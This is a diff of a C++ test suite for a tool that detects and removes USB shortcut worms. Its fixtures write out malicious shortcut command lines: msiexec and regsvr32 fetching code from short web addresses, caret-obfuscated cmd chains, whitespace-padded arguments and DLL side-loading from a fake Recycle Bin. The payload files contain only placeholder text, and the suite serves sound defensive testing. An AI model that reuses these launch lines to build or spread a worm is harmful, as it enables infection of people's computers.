@@ -223,10 +223,11 @@ TEST_F(ShortcutWorm, AllRemovableDrivesIsTheDefaultAndAChosenDriveIsScannedAlone
     EXPECT_EQ(PresentDrives(system), (std::vector<char>{'c', 'e', 'g'}));
 }
 
-TEST_F(ShortcutWorm, OneListingOfTheRootAndOfTheHiddenFolderAndOneReadOfEachShortcut) {
+TEST_F(ShortcutWorm, OneListingOfEachFolderAndOneReadOfEachShortcut) {
     system.ResetCalls();
     Scan({.onlySearch = true});
-    EXPECT_EQ(system.Calls(Op::ListEverything), 2);
+    // The root, the blank folder, Photos and the blank folder's Music.
+    EXPECT_EQ(system.Calls(Op::ListEverything), 4);
     EXPECT_EQ(system.Calls(Op::OpenForRead), 3);
     EXPECT_EQ(system.Calls(Op::GetAttributes) + system.Calls(Op::FileExists), 0);
 }
@@ -252,7 +253,8 @@ TEST(ShortcutWormRule, EveryStarterAndAProgramOfTheDriveItselfIsAWorm) {
          {.localPath = "C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe",
           .arguments = "-ExecutionPolicy Bypass -File .\\x.ps1"},
          {"h:\\x.ps1"}},
-        {"a hidden program on the drive, by its relative path", {.relativePath = ".\\x.exe"}, {"h:\\x.exe"}},
+        {"a hidden program on the drive, by its relative path, with the library beside it",
+         {.relativePath = ".\\x.exe"}, {"h:\\x.exe", "h:\\x.dll"}},
         {"a program in the blank folder, by the ID list",
          {.idListPath = "H:\\\xA0\\X.EXE", .arguments = "Docs"}, {"h:\\\xC2\xA0\\x.exe"}},
         {"cmd with the whole command quoted",
@@ -299,7 +301,6 @@ TEST(ShortcutWormRule, ALegitimateShortcutIsNeverAWorm) {
                                                           .arguments = "/c start explorer Photos"}},
         {"a file of another drive", {.localPath = "C:\\Windows\\System32\\wscript.exe",
                                      .arguments = "c:\\scripts\\backup.vbs"}},
-        {"a share", {.localPath = "C:\\Windows\\System32\\wscript.exe", .arguments = "\\\\server\\x.vbs"}},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.what);
@@ -412,7 +413,8 @@ TEST(PayloadRule, OnlyWhatAStarterIsToldToRunIsAPayload) {
         {"the whole command quoted", cmd("/c \"start x.vbs&y.bat\""), {"h:\\x.vbs", "h:\\y.bat"}},
         {"a quoted program path", cmd("/k \"h:\\sub\\w.js\""), {"h:\\sub\\w.js"}},
         {"a block", cmd("/c (start x.vbs) & echo done"), {"h:\\x.vbs"}},
-        {"documents are opened, not run", cmd("/c notes.txt & start thesis.docx & start explorer x.vbs"), {}},
+        {"documents are opened, not run", cmd("/c notes.txt & start thesis.docx & start explorer thesis.docx"), {}},
+        {"explorer runs a program or script it is given", cmd("/c start explorer x.vbs"), {"h:\\x.vbs"}},
         {"a starter inside the interpreter",
          cmd("/c start wscript //B x.vbs thesis.docx & start cmd /c \"z.exe & notes.txt\""),
          {"h:\\x.vbs", "h:\\z.exe"}},
@@ -709,6 +711,374 @@ TEST_F(ShortcutWorm, TheDriveRuleIsAskedOncePerActOnANeverForTheListing) {
     Scan({.onlySearch = false, .makeBackup = true, .unhideItems = true});
     EXPECT_EQ(system.Calls(Op::ItemOnDrive), 4);
     EXPECT_EQ(system.AttributesOf("e:\\Photos") & kHiddenSystem, kHiddenSystem);
+}
+
+} // namespace
+} // namespace rs
+
+namespace rs {
+namespace {
+
+// Every starter of the table, each telling its payload its own way, and
+// the interpreter's line read as it reads it; drive h: holds the files in
+// plain view.
+TEST(StarterTable, EachStarterNamesItsPayloadItsOwnWay) {
+    const std::string sys = "C:\\Windows\\System32\\";
+    struct Case {
+        const char* what;
+        LinkParts parts;
+        std::vector<std::string> payloads;
+        std::vector<std::string> remote;
+    };
+    const auto run = [&](const std::string& program, const std::string& arguments) {
+        return LinkParts{.localPath = sys + program, .arguments = arguments};
+    };
+    const Case cases[] = {
+        {"msiexec /i", run("msiexec.exe", "/i x.msi /quiet"), {"h:\\x.msi"}, {}},
+        {"msiexec /q and a package", run("msiexec.exe", "/q x.msi"), {"h:\\x.msi"}, {}},
+        {"msiexec with the switch glued to a URL", run("msiexec.exe", "-Q -IHTTP://sh.rt/a7"), {},
+         {"HTTP://sh.rt/a7"}},
+        {"msiexec's properties are no package", run("msiexec.exe", "/package x.msi REBOOT=0 /qn"), {"h:\\x.msi"}, {}},
+        {"regsvr32 /i: and the library", run("regsvr32.exe", "/s /n /u /i:x.sct lib.dll"), {"h:\\x.sct", "h:\\lib.dll"}, {}},
+        {"regsvr32 /i: a URL", run("regsvr32.exe", "/s /i:https://sh.rt/x scrobj.dll"), {}, {"https://sh.rt/x"}},
+        {"forfiles /c", run("forfiles.exe", "/p . /m notes.txt /c \"cmd /c start x.vbs\""), {"h:\\x.vbs"}, {}},
+        {"pcalua -a", run("pcalua.exe", "-a z.exe -c thesis.docx"), {"h:\\z.exe", "h:\\lib.dll"}, {}},
+        {"rundll32 x,Entry", run("rundll32.exe", "lib.dll,DllRegisterServer"), {"h:\\lib.dll"}, {}},
+        {"javaw -jar", run("javaw.exe", "-Xmx64m -jar app.jar"), {"h:\\app.jar"}, {}},
+        {"a Java runtime of its own path", {.localPath = "C:\\Program Files\\Java\\bin\\java.exe",
+                                            .arguments = "-cp app.jar Main"}, {"h:\\app.jar"}, {}},
+        {"conhost", run("conhost.exe", "--headless cmd /c y.bat"), {"h:\\y.bat"}, {}},
+        {"odbcconf REGSVR", run("odbcconf.exe", "/a {REGSVR lib.dll}"), {"h:\\lib.dll"}, {}},
+        {"odbcconf response file", run("odbcconf.exe", "-f resp.rsp"), {"h:\\resp.rsp"}, {}},
+        {"control", run("control.exe", "lib.cpl"), {"h:\\lib.cpl"}, {}},
+        {"hh", {.localPath = "C:\\Windows\\hh.exe", .arguments = "help.chm"}, {"h:\\help.chm"}, {}},
+        {"explorer", {.localPath = "C:\\Windows\\explorer.exe", .arguments = "z.exe"}, {"h:\\z.exe", "h:\\lib.dll"}, {}},
+        {"explorer opens a document, runs nothing", {.localPath = "C:\\Windows\\explorer.exe", .arguments = "thesis.docx"},
+         {}, {}},
+        {"pwsh", {.localPath = "C:\\Program Files\\PowerShell\\7\\pwsh.exe", .arguments = "-File s.ps1"}, {"h:\\s.ps1"}, {}},
+        {"carets and case", run("cmd.exe", "/C S^T^a^r^T x^.v^bs & C^A^LL \"y.bat\""), {"h:\\x.vbs", "h:\\y.bat"}, {}},
+        {"the usual variables in the line",
+         run("cmd.exe", "/c %ComSpec% /c x.vbs & %SYSTEMROOT%\\System32\\wscript.exe notes.txt & %windir%\\y.bat"),
+         {"h:\\x.vbs", "h:\\notes.txt"}, {}},
+        {"an unknown variable leads off the drive", run("cmd.exe", "/c %appdata%\\x.vbs"), {}, {}},
+        {"the separators", run("cmd.exe", "/r x.vbs||y.bat&&w.js|s.ps1"),
+         {"h:\\x.vbs", "h:\\y.bat", "h:\\w.js", "h:\\s.ps1"}, {}},
+        {"the interpreter by its variable alone", {.expandable = "%ComSpec%", .arguments = "/c start x.vbs"},
+         {"h:\\x.vbs"}, {}},
+        {"the msiexec family's line",
+         run("cmd.exe", "/RS<y.bat & start /b msiexec /q /i \\\\sh.rt\\pkg & start explorer Docs"), {},
+         {"\\\\sh.rt\\pkg"}},
+        {"a script host runs any file as a script", run("wscript.exe", "//E:JScript trash.dll"), {"h:\\trash.dll"}, {}},
+    };
+    FakeSystem system;
+    system.AddDrive('h', kDriveRemovable);
+    for (const char* file : {"h:\\x.vbs", "h:\\y.bat", "h:\\z.exe", "h:\\s.ps1", "h:\\w.js", "h:\\thesis.docx",
+                             "h:\\notes.txt", "h:\\lib.dll", "h:\\x.msi", "h:\\x.sct", "h:\\app.jar", "h:\\resp.rsp",
+                             "h:\\lib.cpl", "h:\\help.chm", "h:\\trash.dll"})
+        system.AddFile(file, "content", kHiddenSystem);
+    system.AddFolder("h:\\Docs", kHiddenSystem);
+    const RootView view = ViewRoot(system, "h:\\");
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        const auto link = ParseShellLink(BuildShellLink(c.parts), Ansi(system));
+        ASSERT_TRUE(link.has_value());
+        const auto worm = JudgeShortcut(system, view, "Docs.lnk", *link);
+        if (c.payloads.empty() && c.remote.empty()) {
+            EXPECT_FALSE(worm.has_value());
+            continue;
+        }
+        ASSERT_TRUE(worm.has_value());
+        // trash.dll is side-loaded beside z.exe only when a program runs.
+        std::vector<std::string> payloads = worm->payloads;
+        std::erase_if(payloads, [&](const std::string& p) {
+            return p == "h:\\trash.dll" && std::find(c.payloads.begin(), c.payloads.end(), p) == c.payloads.end();
+        });
+        EXPECT_EQ(payloads, c.payloads);
+        EXPECT_EQ(worm->remote, c.remote);
+    }
+}
+
+// A web address or a share handed to a starter is a worm's mark on a
+// removable drive, and makes the shortcut a worm though it runs nothing of
+// the drive; on a fixed drive it is a person's own.
+TEST(RemoteMark, AWebAddressOrShareOnAStickIsAWormsAndTheShortcutGoes) {
+    for (const int type : {kDriveRemovable, kDriveFixed}) {
+        SCOPED_TRACE(type);
+        FakeSystem system;
+        ProgramState state;
+        state.programPath = system.ProgramPath();
+        state.backupRoot = BackupRootFor(state.programPath);
+        CreateBackupTree(system, state.backupRoot);
+        system.AddDrive('h', type);
+        system.AddFile("h:\\USB Drive.lnk",
+                       BuildShellLink({.localPath = kCmd, .arguments = "/c start /b msiexec /q /i http://sh.rt/x7"}));
+        system.AddFile("h:\\Share.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\wscript.exe",
+                                                        .arguments = "\\\\server\\x.vbs"}));
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true, .drive = 'h'},
+                          &events);
+        const bool stick = type == kDriveRemovable;
+        EXPECT_EQ(system.Exists("h:\\USB Drive.lnk"), !stick);
+        EXPECT_EQ(system.Exists("h:\\Share.lnk"), !stick);
+        EXPECT_EQ(events.lines.size(), stick ? 4u : 0u);
+        if (stick) {
+            EXPECT_EQ(events.lines[0], "Shortcut Worm Found : h:\\USB Drive.lnk  - Starts : " + kCmd +
+                                           " /c start /b msiexec /q /i http://sh.rt/x7");
+            EXPECT_EQ(events.lines[1], "Shortcut Deleted : h:\\USB Drive.lnk");
+        }
+    }
+}
+
+// The shortcut's whole truth: a target only in the environment block, text
+// pushed out of sight by whitespace, fields that name different programs.
+TEST(ShortcutTruth, EnvironmentTargetsPaddingAndMismatchedFieldsAreJudgedAndSaid) {
+    FakeSystem system;
+    ProgramState state;
+    system.AddDrive('e', kDriveRemovable);
+    system.AddFile("e:\\x.vbs", "payload");
+    system.AddFile("e:\\Photos.lnk", BuildShellLink({.expandable = "%ComSpec%",
+                                                     .arguments = std::string(300, ' ') + "/c start x.vbs",
+                                                     .unicode = true}));
+    system.AddFile("e:\\Music.lnk", BuildShellLink({.localPath = "C:\\Windows\\explorer.exe",
+                                                    .expandable = "%windir%\\System32\\wscript.exe",
+                                                    .arguments = "x.vbs", .unicode = true}));
+    system.AddFile("e:\\Same.lnk", BuildShellLink({.localPath = "C:\\Windows\\System32\\cmd.exe",
+                                                   .expandable = "%SystemRoot%\\system32\\CMD.EXE",
+                                                   .arguments = "/c start x.vbs", .unicode = true}));
+    system.AddFile("e:\\Blank.lnk", BuildShellLink({.localPath = "   ", .arguments = "x.vbs"}));
+    Lines events;
+    ScanShortcutWorms(system, state, {.onlySearch = true, .drive = 'e'}, &events);
+    // x.vbs is in plain view: only the padding and the mismatch are marks;
+    // the two fields of Same.lnk name one program, and Blank.lnk names none.
+    const auto has = [&](const std::string& line) {
+        return std::find(events.lines.begin(), events.lines.end(), line) != events.lines.end();
+    };
+    EXPECT_EQ(events.lines.size(), 3u);
+    EXPECT_TRUE(has("Shortcut Worm Found : e:\\Photos.lnk  - Starts : C:\\Windows\\System32\\cmd.exe "
+                    "/c start x.vbs  - Padded Arguments"));
+    EXPECT_TRUE(has("Shortcut Worm Found : e:\\Music.lnk  - Starts : C:\\Windows\\explorer.exe x.vbs"
+                    "  - Target Mismatch"));
+    EXPECT_TRUE(has("Payload Found : e:\\x.vbs"));
+}
+
+TEST(ShortcutTruth, PaddingIsTextPushedPastWhatTheShellShows) {
+    struct Case {
+        std::string arguments;
+        bool padded;
+    };
+    const Case cases[] = {
+        {std::string(258, 'x') + "  y", true},
+        {std::string(258, 'x') + " y", false},    // one blank is no padding
+        {std::string(100, ' ') + "y", false},     // in sight
+        {std::string(65530, ' ') + "/c x", true}, // 64 KB of it
+        {std::string(250, ' ') + "\r\n\t\r\n" + std::string(20, '\n') + "x", true},
+        {std::string(400, 'x'), false},
+        {std::string(300, ' '), false}, // nothing behind it
+    };
+    for (const Case& c : cases) EXPECT_EQ(PaddedArguments(c.arguments), c.padded) << c.arguments.size();
+}
+
+// The families of the public write-ups, each laid out on e: as it leaves
+// a stick: each is found by "Only Search" without a change, undone by the
+// repair, and every removal, move and attribute change comes back through
+// the restore page.
+TEST(WormFamilies, EachIsFoundRepairedAndRestorable) {
+    const std::string nbsp = "\xC2\xA0";
+    const std::string wscript = "C:\\Windows\\System32\\wscript.exe";
+    const auto lnk = [](LinkParts parts) {
+        parts.unicode = true;
+        return BuildShellLink(parts);
+    };
+    struct Case {
+        const char* what;
+        std::function<void(FakeSystem&)> lay;
+        std::vector<std::string> found;  // lines "Only Search" must write, among others
+        std::vector<std::string> gone;   // gone after the repair
+        std::vector<std::string> shown;  // there and visible after it
+        std::vector<std::string> stays;  // there, as they were
+    };
+    const Case cases[] = {
+        {"the interpreter calling msiexec with a short web address, its commands in a file of the stick",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Docs\\cv.docx", "cv");
+             s.AddFolder("e:\\Docs", kHiddenSystem);
+             s.AddFile("e:\\qjM.chK", "start /b msiexec /q -IHTTP://sh.rt/a7", kHiddenSystem);
+             s.AddFile("e:\\Docs.lnk", lnk({.localPath = kCmd, .arguments = "/RCmD<qjM.chK"}));
+             s.AddFile("e:\\USB Drive.lnk", lnk({.expandable = "%ComSpec%",
+                                                 .arguments = "/c start /b msiexec /q /i http://sh.rt/a7"}));
+         },
+         {"Payload Found : e:\\qjM.chK"},
+         {"e:\\Docs.lnk", "e:\\USB Drive.lnk", "e:\\qjM.chK"},
+         {"e:\\Docs", "e:\\Docs\\cv.docx"},
+         {}},
+        {"the no-break-space folder and a library side-loaded from a fake Recycle Bin",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\" + nbsp + "\\thesis.docx", "thesis");
+             s.AddFolder("e:\\" + nbsp, kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "signed, harmless", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\wsc.dll", "the payload", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "its data", kHiddenSystem);
+             s.AddFile("e:\\RECYCLER.BIN\\files\\readme.txt", "a note");
+             s.AddFile("e:\\RECYCLER.BIN\\desktop.ini",
+                       "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
+             s.AddFolder("e:\\RECYCLER.BIN", kHiddenSystem);
+             s.AddFile("e:\\Removable Disk.lnk", lnk({.relativePath = ".\\RECYCLER.BIN\\files\\AvastSvc.exe"}));
+         },
+         {"Recycle Bin Look-alike : e:\\RECYCLER.BIN", "Payload Found : e:\\RECYCLER.BIN\\files\\wsc.dll"},
+         {"e:\\Removable Disk.lnk", "e:\\RECYCLER.BIN\\files\\AvastSvc.exe", "e:\\RECYCLER.BIN\\files\\wsc.dll",
+          "e:\\RECYCLER.BIN\\files\\AvastAuth.dat", "e:\\" + nbsp},
+         {"e:\\thesis.docx"},
+         {"e:\\RECYCLER.BIN\\files\\readme.txt"}},
+        {"the clipboard stealer: every document hidden, a same-name shortcut beside it, in sub-folders too",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Report.docx", "report", kHiddenSystem);
+             s.AddFile("e:\\Work\\2026\\Plan.xlsx", "plan", kHiddenSystem);
+             s.AddFile("e:\\.sys\\clip.js", "stealer", kHiddenSystem);
+             s.AddFolder("e:\\.sys", kHiddenSystem);
+             s.AddFile("e:\\Report.docx.lnk",
+                       lnk({.localPath = wscript, .arguments = "//B //E:JScript \\.sys\\clip.js Report.docx"}));
+             s.AddFile("e:\\Work\\2026\\Plan.xlsx.lnk",
+                       lnk({.localPath = wscript, .arguments = "//B //E:JScript e:\\.sys\\clip.js Plan.xlsx"}));
+         },
+         {"Payload Found : e:\\.sys\\clip.js"},
+         {"e:\\Report.docx.lnk", "e:\\Work\\2026\\Plan.xlsx.lnk", "e:\\.sys\\clip.js"},
+         {"e:\\Report.docx", "e:\\Work\\2026\\Plan.xlsx"},
+         {"e:\\.sys"}},
+        {"the script worm that drops its shortcuts in sub-folders and hands any file to the host",
+         [&](FakeSystem& s) {
+             s.AddFile("e:\\Music\\Live\\Set\\track.mp3", "mp3");
+             s.AddFolder("e:\\Music\\Live\\Set", kHiddenSystem);
+             s.AddFile("e:\\Music\\Live\\trash.dll", "script", kHiddenSystem);
+             s.AddFile("e:\\Music\\Live\\Set.lnk",
+                       lnk({.localPath = kCmd, .arguments = "/c start wscript /e:VBScript trash.dll & start explorer Set"}));
+         },
+         {"Payload Found : e:\\Music\\Live\\trash.dll"},
+         {"e:\\Music\\Live\\Set.lnk", "e:\\Music\\Live\\trash.dll"},
+         {"e:\\Music\\Live\\Set", "e:\\Music\\Live\\Set\\track.mp3"},
+         {}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        FakeSystem system;
+        ProgramState state;
+        state.programPath = system.ProgramPath();
+        state.backupRoot = BackupRootFor(state.programPath);
+        CreateBackupTree(system, state.backupRoot);
+        system.AddDrive('e', kDriveRemovable);
+        c.lay(system);
+        const auto before = Snapshot(system, "e:\\");
+        Lines found;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &found);
+        EXPECT_EQ(Snapshot(system, "e:\\"), before);
+        for (const std::string& line : c.found)
+            EXPECT_NE(std::find(found.lines.begin(), found.lines.end(), line), found.lines.end()) << line;
+
+        Lines repaired;
+        ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = true, .unhideItems = true}, &repaired);
+        for (const std::string& path : c.gone) EXPECT_FALSE(system.Exists(path)) << path;
+        for (const std::string& path : c.shown) {
+            EXPECT_TRUE(system.Exists(path)) << path;
+            EXPECT_EQ(system.AttributesOf(path) & kHiddenSystem, 0u) << path;
+        }
+        for (const std::string& path : c.stays) EXPECT_TRUE(system.Exists(path)) << path;
+        Lines again;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &again);
+        EXPECT_TRUE(again.lines.empty()) << again.lines.front();
+
+        std::vector<JournalEntry> entries = Journal(system, state.backupRoot);
+        std::reverse(entries.begin(), entries.end()); // newest first, as the page lists them
+        system.answers.push_back(true);
+        Lines restored;
+        RestoreFiles(system, state, entries, &restored);
+        const std::vector<std::string> paths = system.Tree("e:\\");
+        for (const std::string& path : c.gone)
+            if (!IsBlankName(path.substr(3)))
+                EXPECT_NE(std::find(paths.begin(), paths.end(), path), paths.end()) << "not restored: " << path;
+    }
+}
+
+TEST(RecycleBin, ARealEmptyBinStaysAndLookAlikesAreSaid) {
+    FakeSystem system;
+    ProgramState state;
+    system.AddDrive('e', kDriveRemovable);
+    // The real bin: a folder per user, its desktop.ini, a deleted program
+    // kept under the bin's own name.
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\desktop.ini",
+                   "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kHiddenSystem);
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$RA1B2C3.exe", "deleted by the user");
+    system.AddFile("e:\\$RECYCLE.BIN\\S-1-5-21-1-2-3-1001\\$IA1B2C3.exe", "its record");
+    system.AddFolder("e:\\$RECYCLE.BIN", kHiddenSystem);
+    system.AddFile("e:\\RECYCLER\\svchost.exe", "program", kHiddenSystem);
+    // The class in a UTF-16 desktop.ini, as Explorer writes one.
+    std::string wide("\xFF\xFE", 2);
+    for (const char c : std::string("[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n")) {
+        wide += c;
+        wide += '\0';
+    }
+    system.AddFile("e:\\Trash\\desktop.ini", wide);
+    system.AddFile("e:\\Junk\\desktop.ini", std::string(200000, '\x9A'));
+    system.AddFolder("e:\\RECYCLER.BIN"); // empty: no look-alike
+    const auto before = Snapshot(system, "e:\\");
+    Lines events;
+    ScanShortcutWorms(system, state, {.onlySearch = false, .makeBackup = false, .unhideItems = true}, &events);
+    EXPECT_EQ(events.lines, (std::vector<std::string>{"Recycle Bin Look-alike : e:\\RECYCLER",
+                                                      "Recycle Bin Look-alike : e:\\Trash"}));
+    EXPECT_EQ(Snapshot(system, "e:\\"), before);
+}
+
+// What an enemy lays to stop or steer the walk: a tree far deeper than
+// the bound, a folder that lists itself through a link, more entries than
+// the bound, shortcuts of whitespace, of 64 KB arguments and of an
+// environment block cut short.
+TEST(ScanBounds, TheWalkStopsAtItsBoundsAndSaysWhere) {
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        Path deep = "e:";
+        for (int i = 0; i < 300; ++i) deep += "\\d";
+        system.AddFile(deep + "\\x.vbs", "payload", kHiddenSystem);
+        system.AddFile("e:\\d\\d\\Docs.lnk", BuildShellLink({.localPath = kCmd, .arguments = "/c start x.vbs"}));
+        system.ResetCalls();
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        Path stopped = "e:";
+        for (int i = 0; i <= kMostScanDepth; ++i) stopped += "\\d";
+        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : " + stopped}));
+        EXPECT_EQ(system.Calls(Op::ListEverything), kMostScanDepth + 1);
+    }
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        system.AddFolder("e:\\Loop");
+        system.AddLink("e:\\Loop\\again", "e:\\Loop", /*shown=*/false); // as Wine shows it
+        system.AddFile("e:\\x.vbs", "payload", kHiddenSystem);
+        system.AddFile("e:\\Blank.lnk", BuildShellLink({.localPath = " \t ", .relativePath = "   "}));
+        system.AddFile("e:\\Long.lnk", BuildShellLink({.localPath = kCmd,
+                                                       .arguments = "/c " + std::string(65000, '^') + "start x.vbs"}));
+        std::string cut = BuildShellLink({.localPath = kCmd, .expandable = "%ComSpec%", .arguments = "/c x.vbs"});
+        cut.resize(cut.size() - 300); // the environment block runs off the end
+        system.AddFile("e:\\Cut.lnk", cut);
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        ASSERT_FALSE(events.lines.empty());
+        EXPECT_TRUE(events.lines.back().starts_with("Scan Stopped At : e:\\Loop\\again\\again\\"));
+        for (const std::string& line : events.lines) EXPECT_EQ(line.find("Blank.lnk"), std::string::npos);
+    }
+    {
+        FakeSystem system;
+        ProgramState state;
+        system.AddDrive('e', kDriveRemovable);
+        for (int folder = 0; folder < 11; ++folder)
+            for (int file = 0; file < 10000; ++file)
+                system.AddFile("e:\\f" + std::to_string(folder) + "\\" + std::to_string(file) + ".txt");
+        system.ResetCalls();
+        Lines events;
+        ScanShortcutWorms(system, state, {.onlySearch = true}, &events);
+        EXPECT_EQ(events.lines, (std::vector<std::string>{"Scan Stopped At : e:\\f9"}));
+        EXPECT_EQ(system.Calls(Op::ListEverything), 11);
+    }
 }
 
 } // namespace
